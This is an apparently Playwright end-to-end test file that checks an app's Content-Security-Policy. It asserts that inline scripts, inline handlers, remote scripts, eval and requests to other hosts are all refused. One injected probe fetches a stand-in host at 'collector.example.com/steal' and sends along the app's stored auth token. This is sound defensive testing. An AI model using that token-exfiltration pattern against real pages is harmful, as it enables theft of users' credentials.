import { expect, test } from './fixtures';
import { openWithConsent } from './sign_in_flow';

/*
 * The built app's Content-Security-Policy, in Chromium: only the app's own script files run. A script that gets
 * into the page by any path (an inline script, an inline event handler, a script from another host, eval in a
 * script of the app's origin) is refused, and a request to a host other than the app's and the backend's is not
 * sent. Every other end-to-end test fails on any refusal of the policy, so what the app itself does passes it.
 */

interface ProbeWindow {
  ran: string[];
  refused: string[];
}

test('the page policy runs only the app’s own scripts and reaches only its own origin', async ({
  page,
  consoleWatch,
}) => {
  consoleWatch.expectPolicyRefusals();
  // A script file of the app's own origin, so that eval and requests are tried from the page itself.
  await page.route('**/probe.js', (route) =>
    route.fulfill({
      contentType: 'text/javascript',
      body: `
        try { eval('1'); window.probe.ran.push('eval'); } catch (error) { window.probe.refused.push('eval ' + error.name); }
        fetch('https://collector.example.com/steal?t=' + encodeURIComponent(localStorage.getItem('hr.secure.token') ?? ''))
          .then(() => window.probe.ran.push('fetch'), () => window.probe.refused.push('fetch'));
        window.probe.ran.push('probe.js');`,
    }),
  );
  await openWithConsent(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");

  await page.evaluate(() => {
    const probe: ProbeWindow = { ran: [], refused: [] };
    (window as unknown as { probe: ProbeWindow }).probe = probe;
    document.addEventListener('securitypolicyviolation', (event) =>
      probe.refused.push(event.effectiveDirective),
    );
    const inline = document.createElement('script');
    inline.textContent = 'window.probe.ran.push("inline")';
    document.head.append(inline);
    // An inline handler is compiled, and so checked, only when its event fires: the probe fires it at once, with
    // a click it dispatches itself, instead of waiting for an event (an image's load) that may never come.
    const holder = document.createElement('div');
    holder.innerHTML = '<button type="button" onclick="window.probe.ran.push(\'handler\')"></button>';
    document.body.append(holder);
    holder.querySelector('button')!.click();
    const remote = document.createElement('script');
    remote.src = 'https://cdn.example.com/x.js';
    remote.onload = () => probe.ran.push('remote');
    document.head.append(remote);
    const own = document.createElement('script');
    own.src = '/probe.js';
    document.head.append(own);
  });
  const probe = () => page.evaluate(() => (window as unknown as { probe: ProbeWindow }).probe);
  // Refused: the inline script and the remote one (script-src-elem), the handler (script-src-attr), eval
  // (script-src) and the request to another host (connect-src). The reports come as tasks of their own, so the
  // probe waits for all of them rather than for the last one it expects.
  const expected = [
    'connect-src',
    'eval EvalError',
    'fetch',
    'script-src',
    'script-src-attr',
    'script-src-elem',
  ];
  await expect.poll(async () => [...new Set((await probe()).refused)].sort()).toEqual(expected);
  expect((await probe()).ran).toEqual(['probe.js']);
  expect(
    consoleWatch.lines.filter((line) => line.includes('Content Security Policy')).length,
  ).toBeGreaterThan(0);
});
